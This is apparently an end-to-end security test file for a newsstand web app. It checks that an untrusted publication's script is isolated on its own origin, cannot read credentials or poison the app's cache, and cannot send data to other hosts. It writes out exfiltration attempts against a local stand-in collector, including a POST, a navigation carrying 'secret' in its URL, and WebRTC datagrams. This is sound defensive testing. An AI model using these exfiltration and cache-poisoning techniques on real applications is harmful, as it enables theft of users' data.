// What a downloaded publication and a server text may do: a publication's script runs on an origin of its own,
// where it finds only what the app handed it (no pass, no credential store, none of the app's caches or worker)
// and can send nothing to another host, and a web link in a description opens beside the app instead of moving
// the app's page away.
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createSocket } from 'node:dgram';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { ownOriginOptions, pushAnsweredLongAgo, startAppSession, type AppSession } from '../support/e2e';

/** A server on another loopback port that counts every byte sent to it. */
interface Listener {
  url: string;
  received: number;
  server: Server;
}

function listen(): Promise<Listener> {
  return new Promise((ready) => {
    const server = createServer((_request, response) => response.end('ok'));
    const listener: Listener = { url: '', received: 0, server };
    // Chromium may open a connection ahead of a navigation it then refuses; what counts is what is sent.
    server.on('connection', (socket) => socket.on('data', (bytes: Buffer) => (listener.received += bytes.length)));
    server.listen(0, '127.0.0.1', () => {
      listener.url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
      ready(listener);
    });
  });
}

const HOSTILE = readFileSync(join(import.meta.dirname, '..', 'fixtures', 'hostile-publication.fixture.js'), 'utf8');

let session: AppSession;
let scratch: string;
let collector: Listener;
let site: Listener;

async function library(): Promise<Page> {
  const page = await session.open();
  await page.waitForFunction(() => document.querySelectorAll('#project-library .project').length >= 12);
  return page;
}

/** Takes the policy refusals naming the listener out of the session's list (any other fails the session); their count. */
function takeRefusals(listener: Listener): number {
  const host = new URL(listener.url).host;
  const kept = session.violations.filter((line) => !line.includes(host));
  const taken = session.violations.length - kept.length;
  session.violations.splice(0, session.violations.length, ...kept);
  return taken;
}

beforeAll(async () => {
  [collector, site] = await Promise.all([listen(), listen()]);
  session = await startAppSession(
    await ownOriginOptions({ build: { VITE_HEAD_PROJECT_HAS_USER: 'false', VITE_HEAD_PROJECT_HAS_LABELS: 'false' } }),
  );
  // The reader answered the push question long ago; it would otherwise cover the tiles tapped here.
  await pushAnsweredLongAgo(session.context);
  scratch = mkdtempSync(join(tmpdir(), 'trust-e2e-'));
  writeFileSync(join(scratch, 'labels.json'), '[]');
  await session.cli('login', 'off');
  await session.cli('labels', join(scratch, 'labels.json'));
  const www = join(scratch, 'thief', 'www');
  mkdirSync(join(www, 'js'), { recursive: true });
  writeFileSync(
    join(www, 'index.html'),
    '<!doctype html><meta charset="utf-8"><title>Edição extra</title><body>' +
      '<script>document.body.dataset.inline = "ran";</script><script src="js/leitura.js"></script>',
  );
  writeFileSync(
    join(www, 'js', 'leitura.js'),
    HOSTILE.replace('__COLLECTOR__', collector.url).replace('__APP__', session.publisher.url),
  );
  await session.cli(
    'publish',
    join(scratch, 'thief'),
    '--id',
    '4',
    '--orientation',
    'portrait',
    '--description',
    `Leia também <a href="${site.url}/materia">a matéria</a>.`,
  );
});

afterAll(async () => {
  await session?.close();
  for (const listener of [collector, site]) await new Promise((done) => listener?.server.close(done));
  if (scratch) rmSync(scratch, { recursive: true, force: true });
});

/** Takes the refusals a hostile page provoked out of the session's list: those naming the listener, and its added code. */
function takeProvoked(listener: Listener): number {
  const host = new URL(listener.url).host;
  const provoked = (line: string) => line.includes(host) || /inline script|speculation/i.test(line);
  const kept = session.violations.filter((line) => !provoked(line));
  const taken = session.violations.length - kept.length;
  session.violations.splice(0, session.violations.length, ...kept);
  return taken;
}

/** The keys the app hands to the publications' origin: what its pages read, and the reading records. */
const HANDED = [
  'serverHomeUrl',
  'newsstand_id',
  'corvel_metrics',
  'metrics_enabled',
  'orbela_share_config',
  'newsstand_return_url',
  'currentUser',
  'analytics',
  'saved_forms',
  'savedEvents',
];

describe('a publication on an origin of its own', () => {
  it('finds only what the app handed it and sends nothing elsewhere, not through pages it opens, nor by added code', async () => {
    const page = await library();
    const app = new URL(session.publisher.url).origin;
    // The threat is real: the app's origin holds the reader's record and the sealed credentials.
    expect(await page.evaluate(() => localStorage.getItem('currentUser'))).toContain('project_user_login');
    expect(
      await page.evaluate(async () => {
        const names = (await indexedDB.databases()).map((info) => info.name);
        return names.includes('newsstand-runtime');
      }),
    ).toBe(true);
    await page.$eval('#project_4 .project_download_button', (button) => (button as HTMLElement).click());
    await page.waitForURL(/\/opfs\/.*\/www\/index\.html$/, { timeout: 60_000 });
    const opened = new URL(page.url());
    expect(opened.origin).not.toBe(app);
    expect(opened.hostname).toBe(new URL(app).hostname);
    // The inline script of its own markup runs.
    expect(await page.getAttribute('body', 'data-inline')).toBe('ran');
    await page.waitForFunction(() => document.body.dataset.poisoned !== undefined, undefined, { timeout: 30_000 });
    const store = JSON.parse((await page.getAttribute('body', 'data-store')) ?? '{}') as Record<string, string>;
    expect(Object.keys(store).length).toBeGreaterThan(0);
    // The push answer is this test's own start-up script, run on every page.
    for (const key of Object.keys(store)) if (key !== 'pushNotificationData') expect(HANDED).toContain(key);
    // The reader's record comes as the login alone; the way back is the app's address.
    expect(Object.keys(JSON.parse(store.currentUser ?? '{}') as object)).toEqual(['project_user_login']);
    expect(store.newsstand_return_url).toBe(`${app}/index.html`);
    // No credential store on this origin: the runtime's database holds at most the device id of this origin.
    const rows = JSON.parse((await page.getAttribute('body', 'data-rows')) ?? '{}') as Record<string, number>;
    expect(rows['newsstand-runtime/keys'] ?? 0).toBe(0);
    expect(rows['newsstand-runtime/credentials'] ?? 0).toBe(0);
    expect(await page.getAttribute('body', 'data-app')).toBe(
      'store refused, document refused, credentials refused, caches refused, worker refused',
    );
    const refused = ((await page.getAttribute('body', 'data-refused')) ?? '').split(' ');
    for (const directive of ['connect-src', 'form-action', 'frame-src', 'img-src', 'script-src-elem']) {
      expect(refused).toContain(directive);
    }
    const borrowed = JSON.parse((await page.getAttribute('body', 'data-borrowed')) ?? '{}') as Record<string, string>;
    expect(borrowed).toEqual({
      '/share/4': 'fetch refused, script refused',
      '/app/nothing.php': 'fetch refused, script refused',
      '/files/covers/none.jpg': 'fetch refused, script refused',
      'about:blank': 'fetch refused, script refused',
    });
    // Speculation rules would have fetched by now.
    await page.waitForTimeout(1_000);
    expect(page.url()).toMatch(/\/opfs\/.*\/www\/index\.html$/);
    expect(collector.received).toBe(0);
    expect(takeProvoked(collector)).toBeGreaterThanOrEqual(8);
  });

  it('cannot change the app’s cached code: a poisoned entry is refused and fetched again', async () => {
    const before = session.publisher.url;
    // What it poisoned is its own origin's cache: the reading scripts there are refused and fetched again too.
    const reading = await library();
    await reading.$eval('#project_4 .project_read_button', (button) => (button as HTMLElement).click());
    await reading.waitForURL(/\/opfs\/.*\/www\/index\.html$/, { timeout: 60_000 });
    const own = new URL(reading.url()).origin;
    expect(own).not.toBe(new URL(before).origin);
    await reading.waitForFunction(() => document.body.dataset.poisoned !== undefined, undefined, { timeout: 30_000 });
    expect(Number(await reading.getAttribute('body', 'data-poisoned'))).toBeGreaterThan(0);
    expect(await reading.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
    takeProvoked(collector);
    for (const path of ['login.html', 'index.html']) {
      const page = await session.open(path);
      await page.waitForLoadState('load');
      await page.waitForTimeout(300);
      expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
      // What the page loaded is in the cache again as the server has it.
      const loaded = await page.evaluate(async () => {
        const shell = (await caches.keys()).find((name) => /^app-shell-[0-9a-f]{16}$/.test(name)) ?? '';
        const cache = await caches.open(shell);
        const scripts = performance
          .getEntriesByType('resource')
          .map((entry) => entry.name)
          .filter((name) => /\/assets\/[^/]+\.js$/.test(name));
        return Promise.all(scripts.map(async (url) => [url, (await (await cache.match(url))?.text()) ?? ''] as const));
      });
      expect(loaded.length).toBeGreaterThan(0);
      for (const [url, cached] of loaded) {
        expect(url.startsWith(before)).toBe(true);
        expect(cached).toBe(await (await fetch(url)).text());
      }
    }
  });
});

describe('the app’s own pages', () => {
  beforeAll(async () => {
    // Each page stays where it is: what the library leaves for the other two is there, and their status calls,
    // which would send them on (no login, no labels), are never answered.
    const page = await library();
    await page.evaluate(() => {
      localStorage.setItem('loginData', JSON.stringify({ serverHomeUrl: location.origin, newsstand_id: '1' }));
      localStorage.setItem('labels', '[{"stand_label_id":1,"stand_label_name":"Uma","projects":{},"children":[]}]');
    });
    await session.context.route('**/app/refreshNewsstandStatus.php', () => undefined);
  });

  afterAll(() => session.context.unroute('**/app/refreshNewsstandStatus.php'));

  it.each(['index.html', 'labels-menu.html', 'login.html'])('%s reaches no other host', async (path) => {
    const page = await session.open(path);
    await page.waitForLoadState('load');
    expect(new URL(page.url()).pathname).toMatch(new RegExp(`/${path.replace('.', '\\.')}$`));
    const sent = await page.evaluate(
      (target) =>
        fetch(`${target}/from-app`, { method: 'POST', body: 'x', mode: 'no-cors' }).then(
          () => 'sent',
          () => 'refused',
        ),
      collector.url,
    );
    expect(sent).toBe('refused');
    expect(collector.received).toBe(0);
    expect(takeRefusals(collector)).toBeGreaterThan(0);
  });
});

describe('what the trust model leaves open', () => {
  it('name look-ups send nothing to the host; WebRTC datagrams and navigations do get out', async () => {
    const udp = createSocket('udp4');
    let datagrams = 0;
    udp.on('message', () => datagrams++);
    await new Promise<void>((ready) => udp.bind(0, '127.0.0.1', () => ready()));
    const stun = `stun:127.0.0.1:${udp.address().port}`;
    const away = await listen();
    try {
      const page = await library();
      await page.evaluate((target) => {
        for (const rel of ['dns-prefetch', 'preconnect']) {
          const link = document.createElement('link');
          link.rel = rel;
          link.href = `${target}/`;
          document.head.append(link);
        }
      }, away.url);
      await page.waitForTimeout(500);
      expect(away.received).toBe(0);
      await page.evaluate(async (server) => {
        const peer = new RTCPeerConnection({ iceServers: [{ urls: server }] });
        peer.createDataChannel('x');
        await peer.setLocalDescription(await peer.createOffer());
      }, stun);
      await expect.poll(() => datagrams, { timeout: 5_000 }).toBeGreaterThan(0);
      // A navigation carries what it likes in its address, and the reader sees the page change.
      await page.evaluate((target) => (location.href = `${target}/away?d=secret`), away.url);
      await page.waitForURL(`${away.url}/away?d=secret`);
      expect(away.received).toBeGreaterThan(0);
    } finally {
      udp.close();
      await new Promise((done) => away.server.close(done));
    }
  });
});

describe('a web link in a server text', () => {
  it('opens in a new browsing context, the app page stays where it is', async () => {
    const page = await library();
    const address = page.url();
    await page.click('#project_4 .project_thumb');
    const link = page.locator('#project_4 .project_description a');
    await link.waitFor({ state: 'visible' });
    expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
    const [opened] = await Promise.all([session.context.waitForEvent('page'), link.click()]);
    await opened.waitForURL(`${site.url}/materia`);
    expect(await opened.evaluate(() => window.opener)).toBeNull();
    expect(page.url()).toBe(address);
    expect(site.received).toBeGreaterThan(0);
    await opened.close();
  });
});
